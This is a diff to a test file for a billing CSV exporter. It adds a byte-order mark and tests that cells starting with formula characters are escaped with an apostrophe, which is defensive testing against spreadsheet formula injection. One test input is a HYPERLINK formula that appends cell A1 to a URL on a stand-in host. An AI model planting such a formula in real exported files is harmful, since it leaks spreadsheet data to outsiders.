@@ -73,13 +73,34 @@ describe('the export', () => {
       { description: '=SUM(A1)', entryType: 'FlatFee', quantity: 1, rate: 1e21, totalAmount: 1e21, status: 'Billed' },
     ]);
     expect(csv).toBe(
-      [
-        '"Date","Description","Type","Quantity","Rate","Amount","Status"',
-        '"2024-05-02","Conference ""urgent"", with client","Time","2.5","4000","10000","Unbilled"',
-        '"","=SUM(A1)","FlatFee","1","1000000000000000000000","1000000000000000000000","Billed"',
-      ].join('\r\n'),
+      '\uFEFF' +
+        [
+          '"Date","Description","Type","Quantity","Rate","Amount","Status"',
+          '"2024-05-02","Conference ""urgent"", with client","Time","2.5","4000","10000","Unbilled"',
+          '"","\'=SUM(A1)","FlatFee","1","1000000000000000000000","1000000000000000000000","Billed"',
+        ].join('\r\n'),
     );
-    expect(billingCsv([])).toBe('"Date","Description","Type","Quantity","Rate","Amount","Status"');
+    expect(billingCsv([])).toBe('\uFEFF"Date","Description","Type","Quantity","Rate","Amount","Status"');
+  });
+
+  it('opens as text in a spreadsheet: an apostrophe before a formula start, and a UTF-8 byte-order mark', () => {
+    const cells: [string, string][] = [
+      ['=HYPERLINK("http://x.example/?q="&A1,"Fee")', '"\'=HYPERLINK(""http://x.example/?q=""&A1,""Fee"")"'],
+      ['+91 98100 00000', '"\'+91 98100 00000"'],
+      ['-2+3', '"\'-2+3"'],
+      ['@SUM(A1)', '"\'@SUM(A1)"'],
+      ['\t=1', '"\'\t=1"'],
+      ['\r=1', '"\'\r=1"'],
+      ['Fee = ₹5,000 for जमानत', '"Fee = ₹5,000 for जमानत"'],
+      ["'quoted", '"\'quoted"'],
+    ];
+    for (const [description, written] of cells) {
+      const csv = billingCsv([{ description, entryType: 'FlatFee', quantity: 1, rate: -5, totalAmount: -5 }]);
+      expect(csv.split('\r\n')[1]).toBe(`"","${written.slice(1, -1)}","FlatFee","1","-5","-5",""`);
+    }
+    const bytes = new TextEncoder().encode(billingCsv([{ description: '=HYPERLINK("x")', totalAmount: 1 }]));
+    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
+    expect(new TextDecoder().decode(bytes)).toContain('"\'=HYPERLINK(""x"")"');
   });
 
   it.each([
